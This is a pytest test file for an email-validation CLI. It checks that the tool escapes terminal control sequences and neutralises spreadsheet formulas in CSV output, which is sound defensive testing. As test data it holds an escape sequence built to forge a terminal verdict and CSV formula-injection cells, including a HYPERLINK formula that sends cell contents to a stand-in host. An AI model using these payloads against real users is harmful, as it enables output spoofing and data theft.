"""What the command writes: text a terminal cannot be fooled by, CSV cells a
spreadsheet does not run, and only the results asked for."""

import pytest

from cli_runs import (
    ALSO_VALID,
    MISSING,
    MISSING_REASON,
    NO_AT,
    NO_AT_REASON,
    SILENT,
    SILENT_NAMES,
    SILENT_REASON,
    VALID,
    ZONE,
    run_cli,
    run_with_terminal,
)

# A line that, written raw, would erase the verdict above it and forge one of its own.
FORGING_LINE = "not-an-address\r\x1b[2K\x1b[1Anot-an-address: valid\x1b]0;title\x07\x9b2J"


@pytest.fixture
def cli(dns_server):
    responder = dns_server(ZONE, silent_names=SILENT_NAMES)
    return lambda *args, **options: run_cli(responder.port, *args, **options)


def test_text_output_on_a_terminal_shows_control_characters_escaped(dns_server):
    port = dns_server(ZONE).port

    # An argument, since a line of a file ends at the "\r".
    run, shown = run_with_terminal(port, VALID, FORGING_LINE, streams=("stdout",))

    escaped = repr(FORGING_LINE)[1:-1]
    # The terminal ends its lines with "\r\n"; nothing else it acts on gets through.
    assert shown.decode("utf-8").split("\r\n") == [
        f"{VALID}: valid",
        f"{escaped}: invalid: {NO_AT_REASON}",
        "",
    ]
    assert run.returncode == 1


@pytest.mark.parametrize("address", ["tab\there@x.org", "back\\slash@x.org", "bell\x07@x.org"])
def test_text_output_escapes_as_repr_also_when_piped(cli, address):
    run = cli(address)

    assert run.stdout.startswith(repr(address)[1:-1] + ": invalid: ")


FORMULA_CSV = (
    "name,email,note\n"
    '=HYPERLINK("http://x.example/?"&A1),=2+3@with-mx.example.org,+1\n'
    '@SUM(A1),-x@with-mx.example.org,"\tlead"\n'
    f"Plain,{VALID},-5\n"
)


def test_csv_cells_that_a_spreadsheet_would_run_get_a_leading_quote(cli):
    run = cli("--format", "csv", "-f", "-", stdin=FORMULA_CSV)

    assert run.lines == [
        "name,email,note,valid,reason",
        '"\'=HYPERLINK(""http://x.example/?""&A1)",\'=2+3@with-mx.example.org,\'+1,true,Valid',
        "'@SUM(A1),'-x@with-mx.example.org,'\tlead,true,Valid",
        f"Plain,{VALID},'-5,true,Valid",
    ]


def test_csv_keep_formulas_writes_every_cell_as_it_came(cli):
    run = cli("--format", "csv", "--keep-formulas", "-f", "-", stdin=FORMULA_CSV)

    assert run.lines == [
        "name,email,note,valid,reason",
        '"=HYPERLINK(""http://x.example/?""&A1)",=2+3@with-mx.example.org,+1,true,Valid',
        "@SUM(A1),-x@with-mx.example.org,\tlead,true,Valid",
        f"Plain,{VALID},-5,true,Valid",
    ]


@pytest.mark.parametrize(
    "only, expected",
    [
        (["valid"], [f"{VALID}: valid", f"{ALSO_VALID}: valid"]),
        (["invalid"], [f"{MISSING}: invalid: {MISSING_REASON}", f"{NO_AT}: invalid: {NO_AT_REASON}"]),
        (
            ["unknown", "invalid"],
            [
                f"{MISSING}: invalid: {MISSING_REASON}",
                f"{SILENT}: unknown: {SILENT_REASON}",
                f"{NO_AT}: invalid: {NO_AT_REASON}",
            ],
        ),
    ],
    ids=["valid", "invalid", "unknown-and-invalid"],
)
def test_only_prints_the_results_of_the_statuses_asked_for(cli, only, expected):
    options = [option for status in only for option in ("--only", status)]

    run = cli(*options, "--timeout", "1", VALID, MISSING, SILENT, NO_AT, ALSO_VALID)

    assert run.lines == expected
    # The exit status and the summary still count every address.
    assert run.returncode == 1


def test_only_in_csv_keeps_the_header(cli):
    run = cli("--format", "csv", "--only", "invalid", "-f", "-", stdin=f"email\n{VALID}\n{NO_AT}\n")

    assert run.lines == ["email,valid,reason", f"{NO_AT},false,{NO_AT_REASON}"]
